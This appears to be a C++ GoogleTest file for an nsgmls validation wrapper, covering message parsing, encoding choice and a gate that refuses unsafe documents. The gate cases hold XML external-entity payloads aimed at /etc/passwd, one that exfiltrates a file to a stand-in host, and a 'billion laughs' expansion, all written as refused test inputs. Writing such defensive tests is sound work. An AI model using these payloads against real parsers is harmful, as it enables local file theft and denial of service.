// nsgmls's message lines as messages, the SP encoding of a job, and the reading of a document's
// declarations that decides whether nsgmls may have it.
#include "external/NsgmlsCheck.h"

#include "engine/base/MsgPost.h"
#include "support/TestUtil.h"

#include <gtest/gtest.h>

namespace vtl::test {
namespace {

using namespace postbits;

// Every line goes through parseNsgmlsLine with the improve option on. The expected text is what
// follows the severity letter, or what follows the place when there is no letter. A line that does
// not fit the pattern is kept whole behind "(nsgmls message parse error)" rather than dropped, as
// a plain message without a place.
TEST(NsgmlsLines, AreWalkedIntoTextTypeAndPlace)
{
    struct Case {
        const char16_t *line;
        const char *text;
        uint32_t type;
        // -1 where the line gives no place, as in "onsgmls:I: SP version", which goes from the
        // program name straight to the letter.
        int32_t lineNumber;
        // One more than the column nsgmls writes, which counts from 0: "0:12:4:E" expects 5 and
        // "3:0:W" expects 1. Without a place it stays -1 and is not raised to 0.
        int32_t charNumber;
    } const cases[] = {
        {u"onsgmls:<OSFD>0:12:4:E: element \"BLINK\" undefined", "element \"BLINK\" undefined", findingtype::kError, 12,
         5},
        {u"onsgmls:page.html:3:0:W: a warning", "a warning", findingtype::kWarning, 3, 1},
        // OpenSP's other error letters: a quantity limit and a bad ID reference.
        {u"onsgmls:<OSFD>0:4:32:X: reference to non-existent ID \"nope\"", "reference to non-existent ID \"nope\"",
         findingtype::kError, 4, 33},
        {u"onsgmls:<OSFD>0:9:1:Q: length of name must not exceed NAMELEN (72)",
         "length of name must not exceed NAMELEN (72)", findingtype::kError, 9, 2},
        {u"onsgmls:<OSFD>0:7:2:I: an informative line", "an informative line", findingtype::kMessage, 7, 3},
        {u"onsgmls:<OSFD>0:3:4: start tag was here", "start tag was here", findingtype::kMessage, 3, 5},
        {u"onsgmls:I: SP version \"1.5.2\"", "SP version \"1.5.2\"", findingtype::kMessage, -1, -1},
        {u"onsgmls:<OSFD>0:5:6:E: value of attribute: 12:30 is bad", "value of attribute: 12:30 is bad",
         findingtype::kError, 5, 7},
        {u"no colon here", "(nsgmls message parse error) no colon here", findingtype::kMessage, -1, -1},
        {u"onsgmls:<OSFD>0:5:6:Z: odd letter", "(nsgmls message parse error) onsgmls:<OSFD>0:5:6:Z: odd letter",
         findingtype::kMessage, -1, -1},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(u8(c.line));
        // A new message for each line, so that a field the parser leaves alone cannot pass with
        // the value of the line before.
        NsgmlsMessage m;
        parseNsgmlsLine(c.line, true, m);
        // The case "value of attribute: 12:30 is bad" guards the split at the colons: those in the
        // text itself must neither cut it short nor replace the place 5:6 in front of the letter.
        EXPECT_EQ(u8(m.text), c.text);
        EXPECT_EQ(m.type, c.type);
        EXPECT_EQ(m.msgId, -1);
        // Compares the whole record, so a place set by mistake on a line without one fails here
        // too.
        EXPECT_EQ(m.location, LocationRecord(-1, c.lineNumber, c.charNumber));
    }
}

// Only the OMITTAG message gets a new wording. The other two keep nsgmls's text, but become plain
// messages with an id of their own, although nsgmls marks them E and W.
TEST(NsgmlsLines, TheImproveOptionRewordsThreeMessages)
{
    struct Case {
        const char16_t *line;
        // The first two cases pass the same line with the option on and off. They differ in text
        // alone; type, id and line number must not depend on the option there.
        bool improve;
        const char *text;
        uint32_t type;
        // -1 for the end tag error, reworded or not; a number of its own for each of the two
        // messages whose type is lowered.
        int32_t msgId;
        // The last two cases hold the same warning at 1:10, once in xml.dcl and once in the
        // document (<OSFD>0). The first expects -1, since a line number in another file would
        // point at an unrelated line of the document; the second keeps 1.
        int32_t lineNumber;
    } const cases[] = {
        {u"onsgmls:<OSFD>0:3:11:E: end tag for \"br\" omitted, but OMITTAG NO was specified", true,
         "end tag for \"br\" not found, but must have an end tag", findingtype::kError, -1, 3},
        {u"onsgmls:<OSFD>0:3:11:E: end tag for \"br\" omitted, but OMITTAG NO was specified", false,
         "end tag for \"br\" omitted, but OMITTAG NO was specified", findingtype::kError, -1, 3},
        {u"onsgmls:<OSFD>0:1:0:E: no document type declaration; will parse without validation", true,
         "no document type declaration; will parse without validation", findingtype::kMessage, 2006072500, 1},
        {u"onsgmls:/usr/share/xml/w3c-sgml-lib/schema/dtd/xml.dcl:1:10:W: characters in the document character "
         u"set with numbers exceeding 65535 not supported",
         true, "characters in the document character set with numbers exceeding 65535 not supported",
         findingtype::kMessage, 2006072800, -1},
        {u"onsgmls:<OSFD>0:1:10:W: characters in the document character set with numbers exceeding 65535 not "
         u"supported",
         true, "characters in the document character set with numbers exceeding 65535 not supported",
         findingtype::kMessage, 2006072800, 1},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(u8(c.line));
        NsgmlsMessage m;
        parseNsgmlsLine(c.line, c.improve, m);
        EXPECT_EQ(u8(m.text), c.text);
        EXPECT_EQ(m.type, c.type);
        EXPECT_EQ(m.msgId, c.msgId);
        // Only the line number is compared here; the column is covered by the test above.
        EXPECT_EQ(m.location.lineNum, c.lineNumber);
    }
}

// spEncodingFor returns the name for SP and sets the code page the file is to be written in. The
// two must agree, or nsgmls would decode the bytes as something they are not.
TEST(NsgmlsEncoding, FollowsTheJobsCodePage)
{
    struct Case {
        // -1, 1252 and the UTF-16 pages 1200 and 1201 all expect UTF-8, while the ISO 8859 and
        // East Asian pages listed keep their own encoding. So 1252 gives 65001, but 28591 stays
        // 28591.
        int32_t jobCodePage;
        const char *spName;
        int32_t fileCodePage;
    } const cases[] = {
        {-1, "utf-8", 65001},         {65001, "utf-8", 65001},      {1252, "utf-8", 65001},   {1200, "utf-8", 65001},
        {1201, "utf-8", 65001},       {932, "shift_jis", 932},      {950, "big5", 950},       {20936, "gb2312", 20936},
        {28591, "iso-8859-1", 28591}, {28599, "iso-8859-9", 28599}, {51932, "euc-jp", 51932}, {51949, "euc-kr", 51949},
    };
    for (const Case &c : cases) {
        // Both variables start with values that no case expects, 0 and true, so a call that leaves
        // either one unset fails.
        int32_t fileCodePage = 0;
        bool byteOrderMark = true;
        // The code page is added to each failure because the loop has no trace to tell the rows
        // apart.
        EXPECT_EQ(u8(spEncodingFor(c.jobCodePage, fileCodePage, byteOrderMark)), c.spName) << c.jobCodePage;
        EXPECT_EQ(fileCodePage, c.fileCodePage) << c.jobCodePage;
        EXPECT_FALSE(byteOrderMark) << c.jobCodePage;
    }
}

// The document type declarations are read as nsgmls reads them: it is given a document only
// when it would read nothing but the document and the shipped catalogues' files, and the
// document's text cannot grow under its entities.
TEST(NsgmlsDocumentGate, OnlyDocumentsThatReadNothingElsePass)
{
    // Bits that choose whose catalogue files count as known. The HTML 4.01 system identifier
    // passes with kSgml and is an OutsideIdentifier with kXml; with 0, a doctype without
    // identifiers still passes.
    constexpr uint32_t kSgml = 1, kXml = 2;
    using R = NsgmlsRefusal;
    // Left without its closing ">", so that a case can end it at once or go on with an internal
    // subset.
    const std::u16string html401 =
        u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" \"http://www.w3.org/TR/html4/strict.dtd\"";
    // One level of the nested entity attack: lol1 refers ten times to the three letters of lol, so
    // one &lol1; becomes 30 characters, and each further level would multiply that by ten. The
    // check refuses at lol1, the first entity whose text holds a reference; lol alone is harmless.
    const std::u16string laughs = u"<?xml version=\"1.0\"?>\n<!DOCTYPE lolz [\n <!ENTITY lol \"lol\">\n"
                                  u" <!ENTITY lol1 \"&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;\">\n]>\n"
                                  u"<lolz>&lol1;</lolz>";
    struct Case {
        std::u16string text;
        uint32_t files;
        // The first reason met in reading order. In the case with %f and %g, f is external and g
        // holds character references, and the answer is ExternalEntity for f.
        R refusal;
        // What the refusal points at, which depends on its kind: the identifier exactly as
        // written, even with a leading blank; the code point of a bad character, such as U+0009;
        // the entity's name; or the document's text from the place where reading stopped. It is
        // empty when the document passes.
        const char *detail;
        // True once the reading has entered the "[" of the document type, whether or not the
        // document is refused. With "<!DOCTYPE x -- c -- [ ]>" it stops at the comment before the
        // bracket, so this stays false; the "[" of a LINKTYPE does not count.
        bool subset;
    } const cases[] = {
        // Identifiers of the document type: a system identifier that the catalogue files map,
        // whatever the public identifier (which they may take first or not).
        {html401 + u">\n<p><a href=\"http://example.invalid/\">x</a>", kSgml, R::None, "", false},
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" \"/proc/self/fd/0\">", kSgml, R::OutsideIdentifier,
         "/proc/self/fd/0", false},
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" \"<OSFD>0\">", kSgml, R::UnreadMarkup, "\"<OSFD>0\">",
         false},
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\">", kSgml, R::None, "", false},
        // A public identifier holds SGML's minimum data only: letters, digits, blanks, line ends
        // and '()+,-./:=? (nsgmls drops the rest and reads another identifier than this reading).
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD\tHTML 4.01//EN\" \"/proc/self/fd/0\">", kSgml,
         R::PublicIdentifierCharacter, "U+0009", false},
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD\vHTML 4.01//EN\">", kSgml, R::PublicIdentifierCharacter, "U+000B",
         false},
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD\fHTML 4.01//EN\">", kSgml, R::PublicIdentifierCharacter, "U+000C",
         false},
        {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD\u2003HTML 4.01//EN\">", kSgml, R::PublicIdentifierCharacter, "U+2003",
         false},
        {u"<!DOCTYPE HTML PUBLIC '-//W3C//DTD\u3000HTML 4.01//EN'>", kSgml, R::PublicIdentifierCharacter, "U+3000",
         false},
        {u"<!DOCTYPE x PUBLIC \"-//A_B//DTD X//EN\">", kSgml, R::PublicIdentifierCharacter, "U+005F", false},
        {html401 + u">", kXml, R::OutsideIdentifier, "http://www.w3.org/TR/html4/strict.dtd", false},
        {u"<!doctype foo PUBLIC \"-//X//DTD Foo//EN\" \"http://example.invalid/foo.dtd\">", kSgml, R::OutsideIdentifier,
         "http://example.invalid/foo.dtd", false},
        {u"<!DOCTYPE html PUBLIC \"-//W3C//DTD   XHTML 1.0\n Strict//EN\" "
         u"'http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd'>",
         kXml, R::None, "", false},
        {u"<!DOCTYPE html SYSTEM \"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">", kXml, R::None, "", false},
        {u"<!DOCTYPE html SYSTEM \"HTTP://example.invalid/a.dtd\">", kXml, R::OutsideIdentifier,
         "HTTP://example.invalid/a.dtd", false},
        {u"<!DOCTYPE html SYSTEM \" http://example.invalid/a.dtd\">", kXml, R::OutsideIdentifier,
         " http://example.invalid/a.dtd", false},
        // A local file is no catalogue's file either.
        {u"<!DOCTYPE x SYSTEM \"/etc/passwd\">", kSgml, R::OutsideIdentifier, "/etc/passwd", false},
        {u"<!DOCTYPE html SYSTEM \"about:legacy-compat\">", kXml, R::OutsideIdentifier, "about:legacy-compat", false},
        {u"<!DOCTYPE html>\n<html><a href=\"http://example.invalid/\">", 0, R::None, "", false},
        // Every declaration counts, however late in the document it comes, but those in the
        // comments before it (where SGML and XML end them alike) do not.
        {u"<!-- <!DOCTYPE decoy> -->\n\n\n\n\n\n<!DOCTYPE x SYSTEM \"http://example.invalid/late.dtd\">", kSgml,
         R::OutsideIdentifier, "http://example.invalid/late.dtd", false},
        {u"<?xml version=\"1.0\"?>\n<!-- <!DOCTYPE x SYSTEM \"/etc/passwd\"> -->\n<!DOCTYPE html>", kXml, R::None, "",
         false},
        {u"<!-- a -- <!DOCTYPE x SYSTEM \"/etc/passwd\"> -->\n<!DOCTYPE html>", kSgml, R::OutsideIdentifier,
         "/etc/passwd", false},
        {u"<?pi > <!DOCTYPE x SYSTEM \"/etc/passwd\"> ?>\n<!DOCTYPE html>", kSgml, R::OutsideIdentifier, "/etc/passwd",
         false},
        {u"<!DOCTYPE html>\n<p><!-- <!DOCTYPE x SYSTEM \"/etc/passwd\"> -->", kSgml, R::OutsideIdentifier,
         "/etc/passwd", false},
        // An internal subset of plain entities, attribute lists and comments passes.
        {u"<?xml version=\"1.0\"?>\n<!DOCTYPE svg PUBLIC \"-//W3C//DTD SVG 1.1//EN\" "
         u"\"http://www.w3.org/Graphics/SVG/1.1/DTD/svg11.dtd\" [\n <!ENTITY ns_svg \"http://www.w3.org/2000/svg\">\n"
         u" <!-- ] a comment -->\n <!ENTITY % local 'x y'>\n <!ATTLIST svg foo CDATA #IMPLIED bar CDATA \"&amp;\">\n"
         u" <!ENTITY legacy CDATA \"text\">\n]>\n<svg xmlns=\"&ns_svg;\"/>",
         kXml, R::None, "", true},
        // External entities, however they are written.
        {u"<!DOCTYPE svg [ <!ENTITY % f SYSTEM \"file:///etc/passwd\">\n <!ENTITY % g \"<!ENTITY &#37; h SYSTEM "
         u"'&#104;ttp://x.invalid/?%f;'>\"> %g; %h; ]>",
         kXml, R::ExternalEntity, "f", true},
        {html401 + u" [\n<!-- it's ] -->\n<!ENTITY % e SYSTEM \"http://example.invalid/e.ent\"> %e;\n]>", kSgml,
         R::ExternalEntity, "e", true},
        {u"<!DOCTYPE x [ <!ENTITY % e PUBLIC -- \"-//W3C//DTD HTML 4.01//EN\" -- \"http://example.invalid/e\"> ]>",
         kSgml, R::ExternalEntity, "e", true},
        {u"<!DOCTYPE x [ <!entity #DEFAULT system> ]>", kSgml, R::ExternalEntity, "#DEFAULT", true},
        // References in an entity's text: character references build any text, parameter entities
        // declarations, and nested entities a text that doubles with each level.
        {u"<!DOCTYPE svg [ <!ENTITY % g \"<!ENTITY &#37; h SYSTEM '&#104;ttp://x.invalid/'>\"> ]>", kXml,
         R::ReferenceInLiteral, "g", true},
        {u"<!DOCTYPE x [ <!ENTITY copy \"&#169;\"> ]>", kXml, R::ReferenceInLiteral, "copy", true},
        {laughs, kXml, R::ReferenceInLiteral, "lol1", true},
        {u"<!DOCTYPE x [ <!ENTITY % x \"INCLUDE\"> %x; ]>", kSgml, R::ParameterEntityReference, "%x; ]>", true},
        {u"<!DOCTYPE x [ <!ATTLIST x a CDATA \"%x;\"> ]>", kSgml, R::ReferenceInLiteral, "\"%x;\"> ]>", true},
        // What nsgmls would read on after an error: markup in a literal where it takes the quote
        // for no literal's, comments inside declarations, marked sections, processing
        // instructions, other declarations, an SGML declaration.
        {u"<!DOCTYPE x [ <!ELEMENT x \"> <!ENTITY a 'b'> \"> ]>", kSgml, R::UnreadMarkup, "\"> <!ENTITY a 'b'> \"> ]>",
         true},
        {u"<!DOCTYPE x [ <!ENTITY a \"x\" -- c --> ]>", kSgml, R::UnreadMarkup, "-- c --> ]>", true},
        {u"<!DOCTYPE x -- c -- [ ]>", kSgml, R::UnreadMarkup, "-- c -- [ ]>", false},
        {u"<!DOCTYPE x [ <!-- a -- -- b --> ]>", kSgml, R::UnreadMarkup, "<!-- a -- -- b --> ]>", true},
        {u"<!DOCTYPE x [ <!-- a > b --> ]>", kSgml, R::UnreadMarkup, "<!-- a > b --> ]>", true},
        {u"<!DOCTYPE x [ <![ IGNORE [ ]]> ]>", kSgml, R::UnreadMarkup, "<![ IGNORE [ ]]> ]>", true},
        {u"<!DOCTYPE x [ <?pi ?> ]>", kSgml, R::UnreadMarkup, "<?pi ?> ]>", true},
        {u"<!DOCTYPE x [ <!SHORTREF m \"&#RS;\" e> ]>", kSgml, R::UnreadMarkup, "<!SHORTREF", true},
        {u"<!DOCTYPE x [ <!ENTITY a \"b\">", kSgml, R::UnreadMarkup, "<!DOCTYPE ... [", true},
        {u"<!SGML \"ISO 8879:1986\">\n<!DOCTYPE x>", kSgml, R::SgmlDeclaration, "<!SGML", false},
        {u"<!DOCTYPE x>\n<!LINKTYPE l x #IMPLIED [ ]>", kSgml, R::UnreadMarkup, "<!LINKTYPE", false},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(u8(c.text));
        // Works on the text alone: no file is opened and no nsgmls is started, so paths such as
        // /etc/passwd in the cases are only strings.
        const NsgmlsDocumentCheck check = checkNsgmlsDocument(c.text, c.files);
        // Compared as integers so that a failure prints readable numbers.
        EXPECT_EQ(static_cast<int>(check.refusal), static_cast<int>(c.refusal));
        EXPECT_EQ(u8(check.detail), c.detail);
        // Checked for refused documents as well, so the flag has to be right even when reading
        // stops early.
        EXPECT_EQ(check.internalSubset, c.subset);
    }
}

} // namespace
} // namespace vtl::test
